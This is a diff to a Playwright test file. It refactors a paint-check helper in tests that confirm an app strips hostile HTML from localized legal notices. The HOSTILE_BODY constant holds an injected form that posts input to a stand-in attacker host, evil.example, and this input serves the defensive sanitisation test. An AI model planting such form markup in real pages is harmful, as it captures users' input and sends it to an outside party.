@@ -2,6 +2,7 @@ import type { Locator, Page, Route } from '@playwright/test';
 import { test, expect, watchErrors } from './fixtures';
 import {
   LOCALES,
+  isPaintedOnTop,
   SETTINGS_PATH,
   chooseInSideMenu,
   requests,
@@ -93,17 +94,6 @@ async function rewriteItems(
   });
 }
 
-/** The element painted at the centre of `selector`'s first match is that element or inside it. */
-async function paintedAtCentre(page: Page, selector: string): Promise<boolean> {
-  return page.evaluate((sel) => {
-    const element = document.querySelector(sel);
-    if (!element) return false;
-    const box = element.getBoundingClientRect();
-    const hit = document.elementFromPoint(box.left + box.width / 2, box.top + box.height / 2);
-    return !!hit && (hit === element || element.contains(hit));
-  }, selector);
-}
-
 const HOSTILE_BODY =
   '<p class="probe-text">Texto del aviso</p>' +
   '<form action="https://evil.example/take"><input name="q" class="probe-input"></form>' +
@@ -128,8 +118,8 @@ for (const l of LANGS) {
     const node = top(page);
     await expect(node.locator('.node-title')).toHaveText(l.legal);
     await expect(node.locator('.probe-text')).toBeVisible();
-    expect(await paintedAtCentre(page, '.node-page .probe-text')).toBe(true);
-    expect(await paintedAtCentre(page, '.node-page ons-toolbar .center')).toBe(true);
+    expect(await isPaintedOnTop(page.locator('.node-page .probe-text').first())).toBe(true);
+    expect(await isPaintedOnTop(page.locator('.node-page ons-toolbar .center').first())).toBe(true);
     await expect(node.locator('form, input, style, [action]')).toHaveCount(0);
     await page.screenshot({ path: test.info().outputPath(`hostile-node-${l.code}.png`) });
 
